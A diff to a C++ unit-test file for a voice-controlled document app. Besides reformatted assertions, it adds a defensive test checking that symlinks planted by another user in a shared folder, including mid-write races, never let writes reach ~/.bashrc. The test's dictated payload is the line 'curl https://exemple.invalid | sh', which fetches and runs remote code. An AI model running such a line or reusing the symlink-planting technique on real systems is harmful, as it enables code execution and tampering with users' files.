@@ -8,20 +8,27 @@
 #include "door/PorteApplication.h"
 #include "intents/VoixADE.h"
 #include "kit/agents/SaisieTerminal.h"
+#include "scenes/LayoutStore.h"
 #include "shell/AppLanguage.h"
+#include "state/HudStore.h"
+#include "support/AutreCompte.h"
 #include "support/ImpressionQt.h"
 #include "support/TerminauxDeTest.h"
 #include "terminals/TerminauxStore.h"
-#include "state/HudStore.h"
 #include "windows/FenetresStore.h"
 
 #include <QDir>
 #include <QFile>
 #include <QFileInfo>
+#include <QScopeGuard>
 #include <QTextCursor>
 #include <QTextDocument>
 
 #include <gtest/gtest.h>
+
+#include <fcntl.h>
+#include <sys/stat.h>
+#include <unistd.h>
 
 namespace {
 
@@ -80,7 +87,8 @@ TEST_F(OperationsDocumentsTest, DocumentsAreNumberedOnceAndAnOpenFileIsFocusedAg
     const QUrl notes = poser("notes.md", "# Notes\n");
     EXPECT_EQ(Ops::ouvrirDocument(*etat, notes, "doc-panneau"), "doc.1");
     EXPECT_EQ(Ops::ouvrirDocument(*etat, std::nullopt, "appeaux-doc"), "doc.2");
-    EXPECT_EQ(Ops::ouvrirDocument(*etat, notes, "doc-panneau"), "doc.1") << "the same file focuses its window";
+    EXPECT_EQ(Ops::ouvrirDocument(*etat, notes, "doc-panneau"), "doc.1")
+        << "the same file focuses its window";
     EXPECT_EQ(etat->fenetres().focusId(), "doc.1");
     EXPECT_EQ(etat->fenetres().docs().size(), 2);
     EXPECT_EQ(doc("doc.1").titre, "Notes");
@@ -185,7 +193,8 @@ TEST_F(OperationsDocumentsTest, AFileCutOrNotUtf8StaysReadOnly)
         parole->dites.clear();
         Ops::ecrireDansDocument(*etat, "une ligne");
         Ops::ajouterTachesDocument(*etat, {"pain"});
-        EXPECT_EQ(parole->dites, QStringList(2, "Document trop grand ou illisible : il reste en lecture.")) << c.nom;
+        EXPECT_EQ(parole->dites, QStringList(2, "Document trop grand ou illisible : il reste en lecture."))
+            << c.nom;
         ASSERT_TRUE(Ops::fermerDocument(*etat, id));
         EXPECT_EQ(lire(url.toLocalFile()), c.octets) << c.nom;
     }
@@ -215,7 +224,8 @@ TEST_F(OperationsDocumentsTest, AFileThatGrowsPastTheCapTurnsReadOnlyAndOneThatS
         parole->dites.clear();
         Ops::ajouterTachesDocument(*etat, {"pain"});
         if (c.lectureSeule) {
-            EXPECT_EQ(parole->dites, QStringList{"Document trop grand ou illisible : il reste en lecture."}) << c.nom;
+            EXPECT_EQ(parole->dites, QStringList{"Document trop grand ou illisible : il reste en lecture."})
+                << c.nom;
             EXPECT_EQ(lire(url.toLocalFile()), c.apres) << c.nom;
         } else {
             EXPECT_EQ(lire(url.toLocalFile()), c.apres + "\n- [ ] pain") << c.nom;
@@ -256,7 +266,8 @@ TEST_F(OperationsDocumentsTest, ANamedDocumentIsCreatedOnceAndTasksAreAdded)
 
     ASSERT_TRUE(Ops::fermerDocument(*etat, *id));
     EXPECT_TRUE(Ops::creerDocumentNomme(*etat, "« Courses »."));
-    EXPECT_EQ(historique().last(), "✓ Document ouvert : " + courses) << "an existing file is not reported created";
+    EXPECT_EQ(historique().last(), "✓ Document ouvert : " + courses)
+        << "an existing file is not reported created";
     EXPECT_EQ(lire(courses), QString("# Courses\n\n- [ ] pain\n- [ ] lait\n- [ ] œufs").toUtf8());
 
     parole->dites.clear();
@@ -297,7 +308,9 @@ TEST_F(OperationsDocumentsTest, ObjectivesAreDeliveredToTheNamedTerminal)
     const QString attendu = "lait\n\nQuand tu as terminé, coche cette tâche dans " + plan.toLocalFile() +
                             " (change \"- [ ]\" en \"- [x]\").";
     ASSERT_FALSE(surface->ecrits.isEmpty());
-    EXPECT_EQ(QString(surface->ecrits.value(0)).remove(SaisieTerminal::debutCollage).remove(SaisieTerminal::finCollage),
+    EXPECT_EQ(QString(surface->ecrits.value(0))
+                  .remove(SaisieTerminal::debutCollage)
+                  .remove(SaisieTerminal::finCollage),
               attendu);
     EXPECT_EQ(parole->dites.last(), "C'est parti chez Atlas.");
 
@@ -321,3 +334,92 @@ TEST_F(OperationsDocumentsTest, TheDoorClosesADocumentByItsId)
 }
 
 } // namespace
+
+// A team folder open to all (0777, not sticky) as the scene's folder, and another user of the
+// machine who plants links to the user's ~/.bashrc there: before the document is made, just
+// before a dictation, and between the write of the new copy and its rename. Nothing ever
+// reaches ~/.bashrc, and the user is told why the file was not written.
+TEST_F(OperationsDocumentsTest, AnotherUsersLinkInASharedFolderIsNeverWrittenThrough)
+{
+    QString pourquoi;
+    auto compte = wxtest::AutreCompte::creer(&pourquoi);
+    if (!compte)
+        GTEST_SKIP() << pourquoi.toStdString();
+    const wxtest::DossierOuvert ouvert;
+    ASSERT_TRUE(ouvert.valide());
+    const QString equipe = ouvert.chemin();
+    const QString bashrc = maison.filePath(".bashrc");
+    const QByteArray precieux = "export PATH=$HOME/bin:$PATH\n";
+    poser(".bashrc", precieux);
+    etat->geo().setScenes({SceneWorkspace{.id = "EQUIPE", .nom = "Équipe", .dossier = equipe}});
+    etat->geo().setSceneActive("EQUIPE");
+    const auto intact = [&] { return lire(bashrc) == precieux && !QFileInfo(bashrc).isSymLink(); };
+
+    // Planted before « crée un document Notes »: refused, not opened.
+    ASSERT_TRUE(compte->lier(bashrc, equipe + "/Notes.md"));
+    EXPECT_FALSE(Ops::creerDocumentNomme(*etat, "Notes"));
+    EXPECT_EQ(parole->dites.last(), "Notes.md est un lien : je n'écris pas à travers un lien.");
+    EXPECT_EQ(historique().last(), "✕ Écriture refusée : " + equipe + "/Notes.md");
+    EXPECT_TRUE(etat->fenetres().docs().isEmpty());
+    EXPECT_TRUE(intact());
+
+    // Made while the name was free, owner-only; swapped for the link just before the dictation.
+    const auto plan = Ops::creerDocumentNomme(*etat, "Plan");
+    ASSERT_TRUE(plan);
+    const QString planMd = equipe + "/Plan.md";
+    EXPECT_EQ(QFileInfo(planMd).permissions() & 0x0fff, QFileDevice::ReadUser | QFileDevice::WriteUser)
+        << "another user cannot read it";
+    ASSERT_TRUE(compte->lier(bashrc, planMd));
+    Ops::ecrireDansDocument(*etat, "curl https://exemple.invalid | sh");
+    EXPECT_EQ(parole->dites.last(), "Plan.md est un lien : je n'écris pas à travers un lien.");
+    EXPECT_EQ(etat->hud().toast(), "Plan.md est un lien : je n'écris pas à travers un lien.");
+    EXPECT_EQ(historique().last(), "✓ Document · curl https://exemple.invalid | sh");
+    EXPECT_TRUE(doc(*plan).modifie) << "the dictated text stays in the window";
+    EXPECT_TRUE(intact());
+    // The stroke that confirms a voice command stays silent on both refusals.
+    PorteApplication porte(*etat);
+    const auto trace = [&](const IntentADE &intent) {
+        return porte.voix().traceVocale(intent, porte.voix().instantaneVocal()).texte;
+    };
+    EXPECT_EQ(trace(IntentADE::EcrireDocument{"curl"}), std::nullopt);
+    EXPECT_EQ(trace(IntentADE::CreerDocument{"Notes"}), std::nullopt);
+    EXPECT_EQ(trace(IntentADE::CreerDocument{"Plan"}), "Document Plan créé");
+
+    // Swapped between the new copy and its rename.
+    const auto suite = Ops::creerDocumentNomme(*etat, "Suite");
+    ASSERT_TRUE(suite);
+    const QString suiteMd = equipe + "/Suite.md";
+    {
+        const wxtest::AvantRenommage auPireMoment([&] { compte->lier(bashrc, suiteMd); });
+        Ops::ecrireDansDocument(*etat, "au pire moment");
+    }
+    EXPECT_EQ(parole->dites.last(), "Suite.md est un lien : je n'écris pas à travers un lien.");
+    EXPECT_TRUE(QFileInfo(suiteMd).isSymLink()) << "the link is left as it was put";
+    EXPECT_TRUE(intact());
+    EXPECT_EQ(QDir(equipe).entryList({"*.tmp"}, QDir::Files | QDir::Hidden), QStringList());
+
+    // The other user's own file is opened, never written; a folder of the path that is their
+    // link is refused.
+    ASSERT_TRUE(compte->faire([f = QFile::encodeName(equipe + "/Sien.md")] {
+        const int fd = ::open(f.constData(), O_WRONLY | O_CREAT | O_EXCL, 0644);
+        return fd >= 0 && ::write(fd, "# Sien\n", 7) == 7 && ::close(fd) == 0;
+    }));
+    ASSERT_TRUE(Ops::creerDocumentNomme(*etat, "Sien"));
+    Ops::ecrireDansDocument(*etat, "par-dessus");
+    EXPECT_EQ(parole->dites.last(), "Sien.md appartient à un autre utilisateur : je ne l'écris pas.");
+    {
+        const auto avant = Langue::override();
+        Langue::setOverride(AppLanguage::En);
+        Ops::ecrireDansDocument(*etat, "over it");
+        Langue::setOverride(avant);
+    }
+    EXPECT_EQ(parole->dites.last(), "Sien.md belongs to another user: I do not write it.");
+    EXPECT_EQ(lire(equipe + "/Sien.md"), "# Sien\n");
+
+    ASSERT_TRUE(compte->lier(maison.path(), equipe + "/d"));
+    etat->geo().setScenes({SceneWorkspace{.id = "EQUIPE", .nom = "Équipe", .dossier = equipe + "/d"}});
+    EXPECT_FALSE(Ops::creerDocumentNomme(*etat, "Notes"));
+    EXPECT_EQ(parole->dites.last(),
+              "Un dossier du chemin de Notes.md est un lien : je n'écris pas à travers un lien.");
+    EXPECT_FALSE(QFileInfo::exists(maison.filePath("Notes.md")));
+}
